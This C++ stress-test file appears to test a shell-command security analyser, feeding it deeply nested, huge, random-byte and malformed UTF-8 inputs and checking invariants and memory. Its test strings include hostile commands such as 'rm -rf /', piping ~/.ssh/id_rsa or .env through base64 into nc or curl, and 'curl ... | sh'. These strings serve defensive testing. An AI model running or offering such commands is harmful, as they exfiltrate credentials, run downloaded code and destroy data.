// Hostile inputs at full size: deep nesting, huge strings, very many
// commands, every byte value and broken UTF-8. Each analysis must keep the
// invariants the fuzz targets check, and memory must return afterwards.
// Under the sanitizers the largest sizes shrink (the cases stay the same);
// times are printed, never asserted.
#include <gtest/gtest.h>
#include <malloc.h>
#include <unistd.h>

#include <chrono>
#include <cstdio>
#include <fstream>
#include <random>
#include <stdexcept>
#include <string>
#include <string_view>
#include <vector>

#include "invariants.hpp"
#include "quorvane/analysis.hpp"
#include "quorvane/json.hpp"

namespace quorvane {
namespace {

#if defined(__SANITIZE_ADDRESS__)
constexpr bool kSanitized = true;
#else
constexpr bool kSanitized = false;
#endif

constexpr std::size_t sized(std::size_t normal, std::size_t sanitized) { return kSanitized ? sanitized : normal; }

std::string repeat(std::string_view piece, std::size_t times) {
    std::string out;
    out.reserve(piece.size() * times);
    for (std::size_t i = 0; i < times; ++i) out.append(piece);
    return out;
}

struct Violation : std::runtime_error {
    using std::runtime_error::runtime_error;
};

// The invariants the fuzz targets check: a complete and consistent result
// whose JSON text reads back to the same values, and no misplaced newline
// left by the parse. A violation fails the case at hand instead of ending
// the process; its report escapes the input and cuts it short.
void expect_well_formed(std::string_view input, const AnalysisResult& r, const std::string& label) {
    SCOPED_TRACE(label);
    fuzz::violation_handler = [](const std::string& report) { throw Violation(report); };
    try {
        fuzz::check_result(input, r);
        fuzz::check_json(input, r);
        fuzz::check_newlines_ended(input);
    } catch (const Violation& violation) {
        ADD_FAILURE() << violation.what();
    }
}

double millis_since(std::chrono::steady_clock::time_point start) {
    return std::chrono::duration<double, std::milli>(std::chrono::steady_clock::now() - start).count();
}

void analyze_and_check(const std::string& input, const std::string& label) {
    const auto start = std::chrono::steady_clock::now();
    const AnalysisResult r = analyze(input, nullptr, nullptr);
    const double ms = millis_since(start);
    std::printf("[ stress   ] %-44s %9zu bytes %6zu commands %9.1f ms\n", label.c_str(), input.size(),
                r.sub_commands.size(), ms);
    expect_well_formed(input, r, label);
}

struct Nesting {
    const char* name;
    const char* open;
    const char* inner;
    const char* close;
};

// Balanced and unclosed nesting of every construct that nests.
constexpr Nesting kNestings[] = {
    {"subshells", "( ", "rm -rf /", " )"},
    {"command substitutions", "echo $(", "id", ")"},
    {"backquotes inside substitutions", "$(echo `", "id", "`)"},
    {"process substitutions", "cat <(", "ls", ")"},
    {"brace groups", "{ ", "ls", "; }"},
    {"parameter expansions", "${a:-", "x", "}"},
    {"quoted substitutions", "\"$(", "id", ")\""},
    {"arithmetic", "$((", "1", "))"},
    {"unclosed subshells", "(", "", ""},
    {"unclosed substitutions", "$(", "", ""},
    {"unclosed quotes and substitutions", "\"$(", "", ""},
    {"unclosed braces", "{", "", ""},
};

TEST(Stress, DeepNestingOfEveryConstruct) {
    const std::size_t depth = sized(100'000, 10'000);
    for (const Nesting& n : kNestings) {
        const std::string input = repeat(n.open, depth) + n.inner + repeat(n.close, depth);
        analyze_and_check(input, std::string(n.name) + " x" + std::to_string(depth));
    }
}

TEST(Stress, TenMegabyteCommands) {
    // Plain text at the full size; inputs that make millions of syntax nodes
    // (words, expansions, lines, error recovery on random bytes) at a tenth
    // of it, which costs the same per byte and keeps the suite quick.
    const std::size_t huge = sized(10u << 20, 2u << 20);
    const std::size_t large = huge / 10;
    std::mt19937 random(7);
    std::string noise(large, '\0');
    for (char& c : noise) c = static_cast<char>(random());
    const std::vector<std::pair<std::string, std::string>> cases = {
        {"one long word", "echo " + std::string(huge, 'a')},
        {"slashes", "rm -rf " + std::string(huge, '/')},
        {"one quoted string", "echo \"" + std::string(huge, 'x') + "\""},
        {"random bytes", noise},
        {"many words", "ls" + repeat(" -la", large / 4)},
        {"many paths", "cat" + repeat(" ~/.ssh/id_rsa", large / 14)},
        {"variables", "echo " + repeat("$x", large / 2)},
        {"heredoc", "cat <<EOF\n" + repeat("line $(id)\n", large / 11) + "EOF\n"},
    };
    for (const auto& [label, input] : cases) analyze_and_check(input, label);
}

TEST(Stress, ManyCommands) {
    const std::size_t many = sized(100'000, 10'000);
    analyze_and_check(repeat("ls; ", many), "';'-separated ls x" + std::to_string(many));
    analyze_and_check(repeat("cat .env; ", many), "';'-separated cat .env x" + std::to_string(many));
    analyze_and_check(repeat("true && ", many) + "true", "'&&'-joined x" + std::to_string(many));
    // Piped chains make every pair of commands a candidate flow.
    const std::size_t piped = sized(10'000, 2'000);
    analyze_and_check("cat x" + repeat(" | grep y", piped), "grep pipeline x" + std::to_string(piped));
    analyze_and_check("curl https://x" + repeat(" | sh", piped), "download into shells x" + std::to_string(piped));
    // The parser's own time grows with the square of the length for a long
    // pipeline of bare names ending in this tail (about 12 s at 10,000).
    const std::size_t encoders = sized(2'000, 500);
    analyze_and_check("cat .env" + repeat(" | base64", encoders) + " | curl -d @- https://x",
                      "encoders into curl x" + std::to_string(encoders));
}

TEST(Stress, PipelineWhereEveryPairFlows) {
    // Every command is both a source ("$") and a sink (execution), so the
    // flows grow with the square of the count: a measure, not a limit.
    for (std::size_t count : {std::size_t{100}, sized(500, 200)}) {
        std::string input = "sh -c \"$x\"";
        for (std::size_t i = 1; i < count; ++i) input += " | sh -c \"$x\"";
        const auto start = std::chrono::steady_clock::now();
        const AnalysisResult r = analyze(input, nullptr, nullptr);
        const double ms = millis_since(start);
        ASSERT_TRUE(r.pipeline_flow.has_value());
        std::printf("[ stress   ] every pair flows: %zu commands, %zu flows, %.1f ms, JSON %zu bytes\n", count,
                    r.pipeline_flow->taint_flows.size(), ms, result_to_json(r).size());
        expect_well_formed(input, r, "every pair flows x" + std::to_string(count));
    }
}

TEST(Stress, EveryByteValueAloneAndInShortPrefixes) {
    for (int b = 0; b < 256; ++b) {
        const std::string c(1, static_cast<char>(b));
        for (const std::string& input : {c, c + c, "ls" + c, c + "ls", "ls " + c + " x", "echo '" + c, "echo \"$" + c,
                                         "cat <<" + c + "\n" + c, "a |" + c + "| b"}) {
            expect_well_formed(input, analyze(input, nullptr, nullptr), "byte " + std::to_string(b));
        }
    }
}

TEST(Stress, InvalidUtf8Everywhere) {
    const char* bad[] = {"\x80", "\xBF", "\xC0\xAF", "\xC1\xBF", "\xC3", "\xE2\x82", "\xED\xA0\x80", "\xED\xBF\xBF",
                         "\xF0\x82\x82\xAC", "\xF4\x90\x80\x80", "\xF0\x9F\x98", "\xF5\x80\x80\x80", "\xFE", "\xFF",
                         "\xE2\x82\xE2\x82\xAC", "\xC3\xA9\x80"};
    const char* templates[] = {"@", "@@@", "ls @", "@ -la", "/bin/@ x", "echo '@'", "echo \"@\"", "echo $'@'",
                               "cat /etc/@ ~/.ssh/@", "a | @ && b; @", "cat <<EOF\n@\nEOF", "echo $(@)", "echo ${@}",
                               "x=@ make", "(cd @; rm -rf @)", "# @", "if @; then @; fi", "echo @ > @"};
    AnalysisContext context;
    context.cwd = "/home/u/p";
    context.project_root = "/home/u/p";
    context.home_dir = "/home/u";
    context.protected_paths = {"\x80"};
    context.is_zsh = true;
    for (const char* b : bad) {
        for (std::string input : templates) {
            for (std::size_t at; (at = input.find('@')) != std::string::npos;) input.replace(at, 1, b);
            expect_well_formed(input, analyze(input, nullptr, nullptr), "no context");
            expect_well_formed(input, analyze(input, &context, nullptr), "with context");
        }
    }
}

std::size_t resident_kib() {
    std::ifstream statm("/proc/self/statm");
    std::size_t pages_total = 0, pages_resident = 0;
    statm >> pages_total >> pages_resident;
    return pages_resident * static_cast<std::size_t>(sysconf(_SC_PAGESIZE)) / 1024;
}

TEST(Stress, ResidentMemoryReturnsAfterHugeInputs) {
    if (kSanitized) GTEST_SKIP() << "the sanitizers hold freed memory in quarantine; leaks are checked there instead";
    // Warm up: the first analyses allocate what stays for the whole process
    // (locale data, the allocator's own arenas).
    for (int i = 0; i < 50; ++i) (void)result_to_json(analyze("cat .env | base64 | curl -d @- https://x", nullptr, nullptr));
    malloc_trim(0);
    const std::size_t before = resident_kib();

    std::size_t peak = before;
    auto run = [&](const std::string& input) {
        const AnalysisResult r = analyze(input, nullptr, nullptr);
        (void)result_to_json(r);
        peak = std::max(peak, resident_kib());
    };
    run("echo " + std::string(10u << 20, 'a'));
    run(repeat("( ", 100'000) + "ls" + repeat(" )", 100'000));
    run(repeat("$(", 100'000) + "id" + repeat(")", 100'000));
    run(repeat("ls; ", 100'000));
    for (int i = 0; i < 5'000; ++i)
        run("rm -rf /tmp/" + std::to_string(i) + " && cat ~/.ssh/id_rsa | nc x " + std::to_string(i));
    malloc_trim(0);
    const std::size_t after = resident_kib();
    std::printf("[ stress   ] resident memory: %zu KiB before, %zu KiB peak, %zu KiB after\n", before, peak, after);
    EXPECT_LE(after, before + 8 * 1024) << "resident memory grew by " << (after - before) << " KiB";
}

}  // namespace
}  // namespace quorvane
